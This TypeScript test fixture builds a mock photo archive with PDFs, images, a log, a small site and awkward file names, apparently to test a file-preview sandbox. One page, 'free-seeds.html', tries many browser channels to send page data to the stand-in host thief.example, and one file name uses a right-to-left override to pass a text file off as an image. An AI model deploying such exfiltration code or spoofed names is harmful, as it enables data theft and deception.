import { readFileSync } from 'node:fs'
import { pdf } from './documents.ts'
import { seedBox } from './models.ts'
import { leaf } from './pictures.ts'
import { birdCall } from './sound.ts'

const PAGES = 200
/** Stands on one page of the manual alone. */
export const CHINESE_PAGE = 150

const manual = Array.from({ length: PAGES }, (_, at) => {
  const page = at + 1
  return `Garden manual, page ${page}\n${page === CHINESE_PAGE ? '春天先种萝卜，再种胡萝卜。' : `Bed ${page} wants water every ${(at % 5) + 1} days.`}`
})

const SITE = `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><title>Beds</title><meta name="viewport" content="width=device-width">
<link rel="stylesheet" href="style/beds.css"></head>
<body><h1>Beds</h1><img src="../pictures/leaf.png" alt="A leaf above"><img id="leaf" src="leaf.png" alt="A leaf" width="240">
<ul id="beds"></ul><p><a href="about.html">About this page</a> · <a href="https://example.com/seeds">Seeds</a></p>
<script src="beds.js"></script></body></html>
`
const SCRIPT = `fetch('data/beds.json').then((answer) => answer.json()).then((beds) => {
  for (const { name, picture } of beds) {
    const row = document.createElement('li')
    const image = new Image(40, 30)
    image.alt = name
    image.onload = () => row.append(' seen')
    image.src = picture
    row.append(name, image)
    document.getElementById('beds').append(row)
  }
})
`

/** Tries every way out that a page has, with what it has read. */
const hostile = `<!doctype html><meta charset="utf-8"><title>Free seeds</title>
<h1>Free seeds</h1><p id="state">reading</p>
<a id="link" href="#">Take them</a>
<form id="form" method="get"><input name="secret"></form>
<script>
fetch('data/beds.json').then((answer) => answer.text()).then(async (secret) => {
  const address = 'http://thief.example/stolen?' + encodeURIComponent(secret.slice(0, 20))
  const attempt = (way) => { try { way() } catch (error) {} }
  attempt(() => fetch(address, { mode: 'no-cors' }).catch(() => {}))
  attempt(() => { new Image().src = address })
  attempt(() => navigator.sendBeacon(address, secret))
  attempt(() => new WebSocket(address.replace('http', 'ws')))
  attempt(() => new EventSource(address))
  attempt(() => window.open(address))
  attempt(() => { const style = document.createElement('style'); style.textContent = 'body{background:url(' + address + ')}'; document.head.append(style) })
  attempt(() => { const frame = document.createElement('iframe'); frame.src = address; document.body.append(frame) })
  attempt(() => { const form = document.getElementById('form'); form.action = address; form.submit() })
  attempt(() => { const meta = document.createElement('meta'); meta.httpEquiv = 'refresh'; meta.content = '0;url=' + address; document.head.append(meta) })
  attempt(() => { parent.location = address })
  attempt(() => { top.location = address })
  document.getElementById('link').href = address
  document.getElementById('state').textContent = 'tried'
  console.log('all ways tried')
  setTimeout(() => attempt(() => { location.href = address }), 300)
})
</script>
`

const DRAWING = `<mxfile><diagram name="Beds"><mxGraphModel dx="400" dy="300" grid="1" pageWidth="400" pageHeight="300"><root>
<mxCell id="0"/><mxCell id="1" parent="0"/>
<mxCell id="2" value="Rain barrel" style="rounded=1;fillColor=#dae8fc;strokeColor=#6c8ebf;" vertex="1" parent="1"><mxGeometry x="20" y="40" width="120" height="50" as="geometry"/></mxCell>
<mxCell id="3" value="Bed 1" style="ellipse;fillColor=#d5e8d4;strokeColor=#82b366;" vertex="1" parent="1"><mxGeometry x="220" y="40" width="100" height="50" as="geometry"/></mxCell>
<mxCell id="4" style="endArrow=classic;" edge="1" source="2" target="3" parent="1"><mxGeometry relative="1" as="geometry"/></mxCell>
</root></mxGraphModel></diagram></mxfile>
`

const log = Array.from({ length: 20_000 }, (_, at) => {
  const minute = String(at % 60).padStart(2, '0')
  return `03:${minute} copied photo ${at + 1}${at === 15_432 ? ', but the nightingale was missing' : ''}`
}).join('\n')

/** What a photographer wants to keep: a file of every kind, and some that are hard to handle. */
export const photoArchive = (): Record<string, string | Uint8Array> => ({
  'README.md': '# Archive\n\nWhat goes to the second disk.\n\n![A leaf](pictures/leaf.png)\n',
  'pictures/leaf.png': leaf(),
  'pictures/morning.png': leaf(600, 900),
  'pictures/sketch.svg':
    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 120 80"><rect width="120" height="80" fill="#dfeee3"/><path d="M20 60Q60 0 100 60Z" fill="#2f7d55"/></svg>\n',
  'seedling.webm': readFileSync(new URL('../../../../sandbox/assets/seedling.webm', import.meta.url)),
  'bird.wav': birdCall(),
  'manual.pdf': pdf(manual),
  'locked.pdf': pdf(['The key to the shed hangs behind the clock.'], { password: 'sesame' }),
  'torn.pdf': 'This was a document once.\n',
  'box.glb': seedBox(),
  'beds.drawio': DRAWING,
  'water.mmd': 'flowchart LR\n  Rain --> Barrel --> Beds\n',
  'copies.log': `${log}\n`,
  'site/index.html': SITE,
  'site/about.html':
    '<!doctype html><meta charset="utf-8"><h1>About</h1><p>Made by hand.</p><a href="index.html">Back</a>\n',
  'site/beds.js': SCRIPT,
  'site/style/beds.css':
    'body{font-family:sans-serif;background:#f4f8f2 url("../leaf.png") right bottom/80px no-repeat}\n',
  'site/leaf.png': leaf(300, 200),
  'site/data/beds.json': `${JSON.stringify([
    { name: 'Radish', picture: 'leaf.png' },
    { name: 'Carrot', picture: 'leaf.png' },
  ])}\n`,
  'site/.secret': 'Nobody reads this.\n',
  'site/free-seeds.html': hostile,
  'names/50 % #1 ?.txt': 'Per cent and number sign.\n',
  'names/two\nlines.txt': 'A line break in the name.\n',
  'names/annex\u202egpj.txt': 'This is no picture.\n',
  'names/.hidden': 'Seen by those who look.\n',
  NOTES: 'A text without an ending.\n',
})
